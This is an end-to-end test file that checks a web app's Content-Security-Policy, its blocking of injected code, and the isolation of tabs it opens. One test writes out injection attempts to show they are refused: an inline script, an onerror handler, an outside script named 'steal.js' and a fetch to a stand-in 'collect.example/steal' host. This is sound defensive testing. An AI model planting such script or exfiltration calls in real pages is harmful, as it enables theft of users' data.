// The page's defences. The Content-Security-Policy: the main screens keep to it (the harness fails
// a test on any violation), and what a script that got in would try is refused. A page the app
// opens in the browser gets no way back to the app's tab.
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { it } from 'node:test';

import { API_ORIGIN, e2eSuite, POLICY_VIOLATION } from '../harness.mjs';

const app = e2eSuite();

const spanish = JSON.parse(
  readFileSync(new URL('../../src/assets/i18n/locale-es.json', import.meta.url), 'utf8'),
);

/** The policies the page declares, each as its directives. */
async function declaredPolicies() {
  const texts = await app.page.$$eval('meta[http-equiv="Content-Security-Policy"]', (metas) =>
    metas.map((meta) => meta.content),
  );
  return texts.map((text) =>
    Object.fromEntries(
      text.split(';').map((directive) => {
        const [name, ...sources] = directive.trim().split(/\s+/);
        return [name, sources];
      }),
    ),
  );
}

it('the start, home, map, list and tutorial screens keep to the policy', async () => {
  await app.open();
  await app.waitForRoute('home');
  await app.screenshot('home');
  // Each screen once it shows what it loaded: the accessibility check reads the whole of it.
  for (const [route, loaded] of [
    ['map', 'app-map ion-content'],
    ['list', 'ion-card.parking-card'],
    ['manual', 'app-manual ion-content'],
  ]) {
    await app.openMenuEntry(route);
    await app.waitVisible(loaded);
    await app.screenshot(route);
  }

  const [page, connections] = await declaredPolicies();
  assert.deepEqual(page['object-src'], ["'none'"]);
  assert.ok(page['script-src'].includes("'self'"));
  for (const loose of ["'unsafe-eval'", "'unsafe-inline'", '*', 'https:', 'data:']) {
    assert.ok(!page['script-src'].includes(loose), `no ${loose} for scripts`);
  }
  assert.deepEqual(
    page['frame-src'].filter((source) => !source.includes('stripe.com')),
    [],
  );
  assert.deepEqual(connections['connect-src'].slice(0, 2), ["'self'", API_ORIGIN]);
  assert.ok(connections['img-src'].includes(API_ORIGIN), "the stand-in's pictures over http");
});

it('refuses an inline script, an event handler, code from a text, an outside script, frame and connection', async () => {
  await app.open();
  await app.waitForRoute('home');
  app.allowConsoleErrors(new RegExp(`^${POLICY_VIOLATION}`));
  const outcome = await app.page.evaluate(async () => {
    const refused = [];
    document.addEventListener('securitypolicyviolation', (event) => refused.push(event.effectiveDirective));
    const added = [];
    const add = (tag, attributes, text) => {
      const element = document.createElement(tag);
      added.push(element);
      for (const [name, value] of Object.entries(attributes)) element.setAttribute(name, value);
      if (text) element.textContent = text;
      document.body.append(element);
    };
    add('script', {}, 'window.injected = "inline"');
    add('img', { src: 'data:,not-a-picture', onerror: 'window.injected = "handler"' });
    add('script', { src: 'https://scripts.example/steal.js' });
    add('iframe', { src: 'https://frames.example/' });
    // A text compiled as code (the tests' own evaluation is exempt from the policy, a timer is not).
    setTimeout('window.injected = "evaluated"', 0);
    const sent = await fetch('https://collect.example/steal').then(
      () => true,
      () => false,
    );
    await new Promise((resolve) => setTimeout(resolve, 300));
    for (const element of added) element.remove();
    return { injected: window.injected ?? null, sent, refused: [...new Set(refused)].sort() };
  });
  assert.deepEqual(outcome, {
    injected: null,
    sent: false,
    refused: ['connect-src', 'frame-src', 'script-src', 'script-src-attr', 'script-src-elem'],
  });
  // The policy stopped them before any request left the page.
  assert.deepEqual(app.outsideRequests, []);
});

it('a page opened from the app has neither its tab nor its address', async () => {
  await app.open();
  await app.waitForRoute('home');
  await app.tap(spanish.LOGIN.LOGIN_MAIL);
  const opened = app.context.waitForEvent('page');
  await app.tap(spanish.LOGIN.RECOVERY_PASS);
  const tab = await opened;
  await tab.waitForLoadState('domcontentloaded');
  assert.equal(new URL(tab.url()).host, app.apiHost);
  assert.deepEqual(await tab.evaluate(() => ({ opener: window.opener, referrer: document.referrer })), {
    opener: null,
    referrer: '',
  });
  await tab.close();
});
